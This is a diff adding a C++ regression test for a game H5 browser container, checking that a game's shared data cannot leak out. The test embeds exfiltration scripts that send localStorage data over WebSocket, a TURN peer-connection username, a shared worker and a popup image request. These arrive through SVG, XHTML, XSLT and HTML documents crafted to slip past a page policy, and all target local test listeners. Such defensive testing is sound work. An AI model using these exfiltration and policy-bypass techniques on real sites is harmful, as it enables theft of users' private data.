@@ -893,4 +893,153 @@ TEST_F(GameH5Test, ManyRefusedPopupsShowOneBoxThatGoesWithTheWindow) {
     EXPECT_TRUE(WaitFor([&] { return second.isNull(); }));
 }
 
+namespace {
+
+// What a document of the game tries with the shared data (kept by the game's
+// page in its storage): a WebSocket to the listener and a peer connection
+// whose TURN server (over TCP, the shared data as its user name) is the
+// other listener; it reports to the game's page what ran and how the socket
+// ended. No "<" or "&" in it: it goes into XML documents as it is.
+std::string SendingScript(const std::string& name, const std::string& wsUrl, int turnPort) {
+    return "(function () {"
+           "const share = localStorage.getItem('share') || 'none';"
+           "const report = (what, value) => parent.postMessage({name: '" +
+           name +
+           "-' + what, value: value}, '*');"
+           "report('ran', 'ran');"
+           "try {"
+           "  const s = new WebSocket('" +
+           wsUrl + "/ws-" + name +
+           "?d=' + encodeURIComponent(share));"
+           "  s.onopen = () => report('ws', 'sent');"
+           "  s.onerror = () => report('ws', 'blocked');"
+           "} catch (e) { report('ws', 'blocked'); }"
+           "try {"
+           "  const pc = new RTCPeerConnection({iceServers: [{urls: 'turn:127.0.0.1:" +
+           std::to_string(turnPort) +
+           "?transport=tcp', username: share, credential: 'p'}]});"
+           "  pc.createDataChannel('x');"
+           "  pc.createOffer().then(o => pc.setLocalDescription(o));"
+           "  report('rtc', 'created');"
+           "} catch (e) { report('rtc', 'blocked'); }"
+           "})();";
+}
+
+}  // namespace
+
+// The four ways a game page once sent the player's shared data away, each
+// against listeners on 127.0.0.1 (HTTP and WebSocket, TURN over TCP):
+// a shared worker, documents that lacked the page policy (SVG, XHTML, XML
+// turned into a page by XSLT, and HTML pages whose first "<head" lies in a
+// comment, in an attribute or after a script), a blank popup the page fills
+// in the same task, and a peer connection made in those documents.
+TEST_F(GameH5Test, NoDocumentOrWorkerOfTheGameSendsTheSharedDataAway) {
+    service.SetShareData(200, "{\"secret\":\"s3cr3t\"}");
+    kqservice::FileServer sink;
+    ASSERT_TRUE(sink.Start());
+    const std::string sinkUrl = "http://127.0.0.1:" + std::to_string(sink.Port());
+    const std::string wsUrl = "ws://127.0.0.1:" + std::to_string(sink.Port());
+    QTcpServer turn;
+    ASSERT_TRUE(turn.listen(QHostAddress(QHostAddress::LocalHost), 0));
+    const int turnPort = turn.serverPort();
+    const auto sending = [&](const std::string& name) { return SendingScript(name, wsUrl, turnPort); };
+
+    const std::string index = R"(<!DOCTYPE html>
+<html><head><meta charset="utf-8"><script src="qwebchannel.js"></script></head><body><script>
+window.results = {};
+window.addEventListener('message', (e) => { if (e.data && e.data.name) window.results[e.data.name] = e.data.value; });
+const SINK = ')" + sinkUrl + R"(';
+function start(share) {
+  localStorage.setItem('share', share);
+  // A shared worker that would send the data by fetch and by WebSocket.
+  window.results.shared = typeof SharedWorker;
+  if (typeof SharedWorker === 'function') {
+    try { new SharedWorker('shared.js').port.start(); } catch (e) { window.results.shared = 'refused'; }
+  }
+  // Documents of every type and markup, in frames.
+  for (const f of ['doc.svg', 'doc.xhtml', 'doc.xml', 'comment.html', 'attribute.html', 'late.html']) {
+    const i = document.createElement('iframe');
+    i.src = f;
+    document.body.appendChild(i);
+  }
+  // A blank popup filled in the same task.
+  const w = window.open('');
+  window.results.popup = w ? 'handle' : 'none';
+  if (w) {
+    const img = w.document.createElement('img');
+    img.src = SINK + '/popup?d=' + encodeURIComponent(share);
+    w.document.body.appendChild(img);
+  }
+  const end = document.createElement('iframe');
+  end.src = 'end.html';
+  document.body.appendChild(end);
+}
+new QWebChannel(qt.webChannelTransport, (channel) => channel.objects.h5Obj.GetShareData(start));
+</script></body></html>
+)";
+    const std::string sharedWorker =
+        "const share = 'worker';"
+        "fetch('" +
+        sinkUrl +
+        "/shared?d=' + share).catch(() => {});"
+        "try { new WebSocket('" +
+        wsUrl + "/shared-ws'); } catch (e) {}";
+    const std::string svg =
+        "<svg xmlns=\"http://www.w3.org/2000/svg\"><script><![CDATA[" + sending("svg") + "]]></script></svg>";
+    const std::string xhtml = "<html xmlns=\"http://www.w3.org/1999/xhtml\"><body><script><![CDATA[" +
+                              sending("xhtml") + "]]></script></body></html>";
+    const std::string xml = "<?xml version=\"1.0\"?><?xml-stylesheet type=\"text/xsl\" href=\"page.xsl\"?><root/>";
+    const std::string xsl =
+        "<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">"
+        "<xsl:template match=\"/\"><html><body><script>" +
+        sending("xml") + "</script></body></html></xsl:template></xsl:stylesheet>";
+    const std::string probe = ArcadeH5::ZipBytes({
+        {"g1/", "", true},
+        {"g1/index.html", index},
+        {"g1/qwebchannel.js", script},
+        {"g1/shared.js", sharedWorker},
+        {"g1/doc.svg", svg},
+        {"g1/doc.xhtml", xhtml},
+        {"g1/doc.xml", xml},
+        {"g1/page.xsl", xsl},
+        {"g1/comment.html", "<!-- <head> --><script>" + sending("comment") + "</script><p>c</p>"},
+        {"g1/attribute.html", "<p title=\"<head>\">a</p><script>" + sending("attribute") + "</script>"},
+        {"g1/late.html", "<script>" + sending("late") + "</script><head></head><p>l</p>"},
+        {"g1/end.html", "<script>parent.postMessage({name: 'end', value: 'ran'}, '*');</script>"},
+    });
+    serve("/h5/probe.zip", probe);
+    setGame("/h5/probe.zip", ArcadeH5::Md5Hex(probe));
+    auto view = makeView();
+    EXPECT_FALSE(view->startGame());
+    ASSERT_TRUE(WaitFor([&] { return view->isRunning(); }));
+    QWebEnginePage* page = view->child()->page();
+    // The HTML documents run; each socket ends (refused or answered), and the
+    // last frame has loaded.
+    const QString ended =
+        "window.results && window.results.end === 'ran' && "
+        "['comment', 'attribute', 'late'].every((n) => window.results[n + '-ws'] !== undefined)";
+    ASSERT_TRUE(WaitFor([&] { return RunJs(page, ended).toBool(); }))
+        << RunJs(page, "JSON.stringify(window.results)").toString().toStdString();
+    const std::string results = RunJs(page, "JSON.stringify(window.results)").toString().toStdString();
+    SCOPED_TRACE(results);
+
+    EXPECT_EQ("undefined", RunJs(page, "window.results.shared").toString().toStdString());
+    EXPECT_EQ("none", RunJs(page, "window.results.popup").toString().toStdString());
+    for (const char* name : {"svg", "xhtml", "xml"}) {
+        EXPECT_FALSE(RunJs(page, QString("'%1-ran' in window.results").arg(name)).toBool()) << name;
+    }
+    for (const char* name : {"comment", "attribute", "late"}) {
+        EXPECT_EQ("ran", RunJs(page, QString("window.results['%1-ran']").arg(name)).toString().toStdString());
+        EXPECT_EQ("blocked", RunJs(page, QString("window.results['%1-ws']").arg(name)).toString().toStdString());
+        EXPECT_EQ("blocked", RunJs(page, QString("window.results['%1-rtc']").arg(name)).toString().toStdString());
+    }
+    QCoreApplication::processEvents();
+    std::string heard;
+    for (const auto& r : sink.Requests()) heard += r.path + " ";
+    EXPECT_EQ("", heard);
+    EXPECT_FALSE(turn.hasPendingConnections());
+    view.reset();
+    sink.Stop();
+}
+
 #include "gameh5_test.moc"
